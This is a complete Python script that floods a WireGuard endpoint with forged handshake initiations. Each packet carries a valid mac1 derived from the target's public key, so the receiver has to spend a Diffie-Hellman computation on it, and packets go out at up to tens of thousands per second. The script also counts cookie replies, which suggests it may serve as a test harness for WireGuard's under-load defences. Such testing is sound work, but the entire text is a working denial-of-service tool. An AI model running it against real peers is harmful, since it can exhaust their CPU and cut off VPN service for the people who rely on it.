#!/usr/bin/env python3
"""Forged WireGuard initiations at a steady rate, for a bounded time.

  flood.py --to HOST:PORT --key PUBLIC_KEY_BASE64 [--source ADDR] [--ports 8]
           [--rate 50000] [--burst 1] [--seconds 20] [--count-replies]

Each initiation is random bytes behind the message type, with the mac1 that
anyone who knows the receiver's public key can compute (keyed BLAKE2s); it
costs the receiver its Diffie-Hellman unless something stops it first. The
datagrams leave round robin from `--ports` sockets bound to `--source`, at
`--rate` a second on average, `--burst` of them back to back at a time (a
burst lengthens the receiver's queue of handshake messages, which is what
puts a standard WireGuard peer under load). With `--count-replies` it also
reads what comes back and prints "replies N" each second: the cookie replies
of a receiver under load. It prints "flooding" once it starts and "sent N in
S s" (with ", replies N" when counting) at the end (also when ended by
SIGTERM).
"""

import argparse
import base64
import hashlib
import os
import signal
import socket
import sys
import time

INITIATION_LEN, MAC1_OFF = 148, 116
COOKIE_REPLY_LEN, COOKIE_REPLY_TYPE = 64, 3


def forged(mac1_key):
    m = bytearray(os.urandom(INITIATION_LEN))
    m[0:4] = b"\x01\x00\x00\x00"
    m[MAC1_OFF:] = bytes(32)
    m[MAC1_OFF:MAC1_OFF + 16] = hashlib.blake2s(bytes(m[:MAC1_OFF]), digest_size=16,
                                                key=mac1_key).digest()
    return bytes(m)


def main(argv=None):
    p = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    p.add_argument("--to", required=True)
    p.add_argument("--key", required=True)
    p.add_argument("--source", default="0.0.0.0")
    p.add_argument("--ports", type=int, default=8)
    p.add_argument("--rate", type=int, default=50000)
    p.add_argument("--burst", type=int, default=1)
    p.add_argument("--seconds", type=float, default=20)
    p.add_argument("--count-replies", action="store_true")
    a = p.parse_args(argv)
    host, port = a.to.rsplit(":", 1)
    to = (host, int(port))
    pub = base64.b64decode(a.key)
    mac1_key = hashlib.blake2s(b"mac1----" + pub).digest()
    msgs = [forged(mac1_key) for _ in range(1024)]
    socks = []
    for _ in range(a.ports):
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.bind((a.source, 0))
        s.setblocking(False)
        socks.append(s)
    stop = []
    signal.signal(signal.SIGTERM, lambda *_: stop.append(1))
    print("flooding", flush=True)
    t0 = time.monotonic()
    sent = i = replies = 0
    shown = 0
    while not stop:
        elapsed = time.monotonic() - t0
        if elapsed >= a.seconds:
            break
        due = int(elapsed * a.rate)
        if due - sent >= a.burst:
            while sent < due:
                try:
                    socks[i % a.ports].sendto(msgs[i % len(msgs)], to)
                except (BlockingIOError, ConnectionRefusedError):
                    pass
                sent += 1
                i += 1
        if a.count_replies:
            replies += count_replies(socks)
            if int(elapsed) > shown:
                shown = int(elapsed)
                print("replies %d" % replies, flush=True)
        time.sleep(0.0005)
    tail = ", replies %d" % replies if a.count_replies else ""
    print("sent %d in %.1f s%s" % (sent, time.monotonic() - t0, tail), flush=True)
    return 0


def count_replies(socks):
    """The cookie replies waiting on the sockets (everything waiting is read)."""
    n = 0
    for s in socks:
        while True:
            try:
                d = s.recv(2048)
            except (BlockingIOError, ConnectionRefusedError):
                break
            if len(d) == COOKIE_REPLY_LEN and d[0] == COOKIE_REPLY_TYPE:
                n += 1
    return n


if __name__ == "__main__":
    sys.exit(main())
